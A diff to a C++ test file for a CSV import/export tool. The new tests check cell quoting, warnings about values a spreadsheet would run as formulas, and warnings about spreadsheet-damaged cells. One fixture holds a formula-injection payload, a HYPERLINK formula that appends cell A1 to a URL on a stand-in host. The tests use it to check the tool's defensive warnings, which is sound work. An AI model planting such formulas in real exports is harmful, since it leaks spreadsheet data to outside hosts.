@@ -4,9 +4,12 @@
 
 #include <algorithm>
 #include <filesystem>
+#include <functional>
+#include <map>
 #include <nlohmann/json.hpp>
 #include <random>
 #include <set>
+#include <sstream>
 #include <string>
 #include <vector>
 
@@ -277,8 +280,16 @@ std::vector<std::string> round_trip_documents(std::size_t count) {
     return documents;
 }
 
+csv_quoting quoting_of(std::string_view name) {
+    for (const csv_quote_mode& mode : csv_quote_modes)
+        if (mode.name == name) return mode.quoting;
+    ADD_FAILURE() << name;
+    return csv_quoting::all;
+}
+
 // Documents -> one CSV table -> documents again, byte for byte, under each
-// separator; rows keep the order the documents were given in.
+// separator and the quoting that keeps values; rows keep the order the
+// documents were given in.
 TEST_F(cli_csv, documents_to_csv_and_back_are_the_same_bytes) {
     const std::vector<std::string> documents = round_trip_documents(300);
     ASSERT_GE(documents.size(), 300u);
@@ -288,16 +299,18 @@ TEST_F(cli_csv, documents_to_csv_and_back_are_the_same_bytes) {
         write_file(dir_ / "in" / (std::to_string(i) + ".xml"), documents[i]);
         args.push_back("in/" + std::to_string(i) + ".xml");
     }
+    for (const char* quote : {"all", "minimal"})
     for (const csv_separator& separator : csv_separators) {
-        SCOPED_TRACE(std::string(separator.name));
+        SCOPED_TRACE(std::string(separator.name) + ", --quote " + quote);
         fs::remove_all(dir_ / "out");
         fs::remove(dir_ / "inventory.csv");
         std::vector<std::string> read_args = args;
-        read_args.insert(read_args.end(), {"--separator", std::string(separator.name)});
+        read_args.insert(read_args.end(), {"--separator", std::string(separator.name), "--quote", quote});
         const run_output read = run(read_args);
         ASSERT_EQ(read.exit_code, 0) << read.err;
         const std::string table = read_file(dir_ / "inventory.csv");
-        EXPECT_EQ(table.substr(0, table.find("\r\n")), csv_header(separator.character).substr(0, table.find("\r\n")));
+        EXPECT_EQ(table.substr(0, table.find("\r\n")),
+                  csv_header(separator.character, quoting_of(quote)).substr(0, table.find("\r\n")));
         fs::create_directory(dir_ / "out");
         const run_output generated = run({"generate", "inventory.csv", "--out-dir", "out"});
         ASSERT_EQ(generated.exit_code, 0) << generated.err;
@@ -574,6 +587,152 @@ TEST_F(cli_csv, format_applies_to_every_input_after_it) {
         for (const auto& entry : fs::directory_iterator(dir_ / folder)) written.push_back(entry.path().filename());
         std::sort(written.begin(), written.end());
         EXPECT_EQ(written, c.written);
+    }
+}
+
+// A table of one record's cells, each written as `cell` writes it, after
+// the header of the 41 keys written the same way.
+std::string table_of(const std::map<std::string, std::string>& values,
+                     const std::function<std::string(const std::string&)>& cell) {
+    std::string header;
+    std::string row;
+    for (const record_field& field : record_fields) {
+        if (!header.empty()) header += ',', row += ',';
+        header += cell(std::string(field.name));
+        const auto value = values.find(std::string(field.name));
+        row += cell(value == values.end() ? std::string() : value->second);
+    }
+    return header + "\r\n" + row + "\r\n";
+}
+
+std::string quoted_cell(const std::string& text) {
+    std::string out = "\"";
+    for (const char c : text) out += c == '"' ? std::string("\"\"") : std::string(1, c);
+    return out + "\"";
+}
+
+// read and template quote every cell unless told otherwise; a value a
+// spreadsheet would run as a formula is warned of, naming the document and
+// the key, and prefixed with ' only when asked, since that changes it.
+TEST_F(cli_csv, tables_quote_every_cell_and_warn_of_formulas) {
+    const std::map<std::string, std::string> values{
+        {"lab_current_acronym", "L"}, {"instrument_type", "T"}, {"technique", "t"}, {"technique_name", "n"},
+        {"name", "A"}, {"source", "+5 V"}, {"detector_1", "@home"}, {"pub_name_1", "-Smith"},
+        {"pub_year_1", "0532"}, {"comments", "=HYPERLINK(\"http://elsewhere/\"&A1,\"Click\")"}};
+    InstrumentRecord record;
+    for (const auto& [key, value] : values) record.*(find_record_field(key)->member) = value;
+    const std::string document = xml_parse_and_fill(instrument_template, record);
+    write_file(dir_ / "f.xml", document);
+    const auto warnings = [](const char* ending) {
+        std::string text;
+        for (const char* key_start : {"source: starts with \"+\"", "detector_1: starts with \"@\"",
+                                      "pub_name_1: starts with \"-\"", "comments: starts with \"=\""})
+            text += std::string("tavimor-cli: f.xml: warning: column ") + key_start +
+                    ", which a spreadsheet takes for a formula" + ending + "\n";
+        return text;
+    };
+    const auto minimal = [](const std::string& text) {
+        return text.find_first_of(",\"\r\n") == std::string::npos ? text : quoted_cell(text);
+    };
+    const auto formula_safe = [](const std::string& text) {
+        return quoted_cell(text.empty() || std::string("=+-@\t\r").find(text[0]) == std::string::npos ? text
+                                                                                                       : "'" + text);
+    };
+    const std::map<std::string, std::string> example{
+        {"lab_current_acronym", "GéoLab"}, {"lab_previous_1_acronym", "Ærø-lab"},
+        {"lab_previous_1_comment", "2009-2011"}, {"instrument_type", "FTIR spectrometer"},
+        {"name", "Vertex 70v"}, {"technique", "transmission"}, {"technique_name", "Vertex 70v MIR transmission"},
+        {"source", "Tungsten/Halogen lamp"}, {"spectral_analyzer_1", "KBr/Ge beamsplitter"},
+        {"spectral_analyzer_2", "Si beamsplitter"}, {"pub_name_1", "van der kolm"}, {"pub_year_1", "2000"},
+        {"pub_name_2", "o'tarrin"}, {"pub_year_2", "2000"}, {"comments", "AT&T cell"}};
+    const std::vector<command_case> cases{
+        {"read quotes every cell", {"read", "--format", "csv", "f.xml"}, "", 0, table_of(values, quoted_cell),
+         warnings(" (--quote formula-safe writes a ' before it)"), {}},
+        {"--quote all is the default", {"read", "--format", "csv", "--quote", "all", "f.xml"}, "", 0,
+         table_of(values, quoted_cell), warnings(" (--quote formula-safe writes a ' before it)"), {}},
+        {"--quote minimal keeps the older output", {"read", "--format", "csv", "--quote", "minimal", "f.xml"}, "", 0,
+         table_of(values, minimal), warnings(" (--quote formula-safe writes a ' before it)"), {}},
+        {"--quote formula-safe", {"read", "--format", "csv", "--quote", "formula-safe", "f.xml"}, "", 0,
+         table_of(values, formula_safe), warnings("; written after a '"), {}},
+        {"template quotes every cell", {"template", "--format", "csv"}, "", 0, table_of(example, quoted_cell), "",
+         {}},
+        {"template, minimal", {"template", "--format", "csv", "--quote", "minimal"}, "", 0,
+         table_of(example, minimal), "", {}},
+        {"an unknown quoting", {"read", "--format", "csv", "--quote", "none", "f.xml"}, "", 2, "",
+         "tavimor-cli: --quote: none not in {all,minimal,formula-safe} (see tavimor-cli --help)\n", {}},
+    };
+    for (const command_case& c : cases) {
+        SCOPED_TRACE(c.title);
+        const run_output result = run(c.args, c.stdin_text);
+        EXPECT_EQ(result.exit_code, c.exit_code) << result.err;
+        EXPECT_EQ(result.out, c.out);
+        EXPECT_EQ(result.err, c.err);
+    }
+    // What read wrote by default and with minimal quoting reads back to the
+    // same document, formulas, leading zeros and all.
+    for (const char* quote : {"all", "minimal"}) {
+        SCOPED_TRACE(quote);
+        const run_output table = run({"read", "--format", "csv", "--quote", quote, "f.xml"});
+        fs::remove_all(dir_ / "out");
+        fs::create_directory(dir_ / "out");
+        const run_output generated = run({"generate", "--format", "csv", "-", "--out-dir", "out"}, table.out);
+        EXPECT_EQ(generated.exit_code, 0) << generated.err;
+        EXPECT_EQ(read_file(dir_ / "out/INSTRU_A_T_L.xml"), document);
+    }
+}
+
+// generate warns of each cell that looks like a spreadsheet changed it,
+// naming the line and the column; the records are written as they are and
+// the exit code is the one without warnings.
+TEST_F(cli_csv, generate_warns_of_cells_a_spreadsheet_damaged) {
+    const std::string header =
+        "lab_current_acronym,instrument_type,technique,technique_name,name,pub_name_1,pub_year_1,comments\r\n";
+    struct damage_case {
+        const char* title;
+        std::string row;  // the cells after lab_current_acronym,instrument_type,technique,technique_name
+        int exit_code;
+        std::string err;
+    };
+    const std::vector<damage_case> cases{
+        {"a year in scientific notation", "A,Smith,1.23456789012346E+019,", 0,
+         "d.csv:2: warning: column pub_year_1: \"1.23456789012346E+019\" looks like a number a spreadsheet wrote "
+         "in scientific notation\n"},
+        {"a value in scientific notation", "A,Smith,2000,3.00E+05", 0,
+         "d.csv:2: warning: column comments: \"3.00E+05\" looks like a number a spreadsheet wrote in scientific "
+         "notation\n"},
+        {"a year of 5 digits", "A,Smith,20001,", 0,
+         "d.csv:2: warning: column pub_year_1: \"20001\" is not a year of 1 to 4 digits\n"},
+        {"a year with a fraction", "A,Smith,2000.5,", 0,
+         "d.csv:2: warning: column pub_year_1: \"2000.5\" is not a year of 1 to 4 digits\n"},
+        {"error values", "#VALUE!,Smith,2000,Err:509", 0,
+         "d.csv:2: warning: column name: \"#VALUE!\" is a spreadsheet's error value\n"
+         "d.csv:2: warning: column comments: \"Err:509\" is a spreadsheet's error value\n"},
+        {"a byte order mark read as 8-bit text", "\xC3\xAF\xC2\xBB\xC2\xBF" "A,,,", 0,
+         "d.csv:2: warning: column name: \"\xC3\xAF\xC2\xBB\xC2\xBF" "A\" starts with a byte order mark read in "
+         "the wrong encoding (import the file as UTF-8)\n"},
+        {"a warning does not hide a failure", "A,,20001,", 1,
+         "d.csv:2: warning: column pub_year_1: \"20001\" is not a year of 1 to 4 digits\n"
+         "d.csv:2: Publication 1 first author name is mandatory if publication 1 year if filled! Please, fill or "
+         "empty both fields. Focus on pub_name_1\n"},
+        {"values a spreadsheet keeps", "A,Smith,0532,E+5 1.5E Err:5090 #VALUE", 0, ""},
+        {"short years", "A,Smith,7,", 0, ""},
+    };
+    for (const damage_case& c : cases) {
+        SCOPED_TRACE(c.title);
+        write_file(dir_ / "d.csv", header + "L,T,transmission,n," + c.row + "\r\n");
+        fs::remove_all(dir_ / "out");
+        fs::create_directory(dir_ / "out");
+        const run_output result = run({"generate", "d.csv", "--out-dir", "out"});
+        EXPECT_EQ(result.exit_code, c.exit_code);
+        EXPECT_EQ(result.out, c.exit_code == 0 ? "1 written, 0 failed\n" : "0 written, 1 failed\n");
+        // The database's rules warn of some of these values too, in their
+        // own words; the cells' warnings and the errors are what is checked.
+        std::string said;
+        std::istringstream lines(result.err);
+        for (std::string line; std::getline(lines, line);)
+            if (line.find(": warning: ") == std::string::npos || line.find(": warning: column ") != std::string::npos)
+                said += line + "\n";
+        EXPECT_EQ(said, c.err);
     }
 }
 
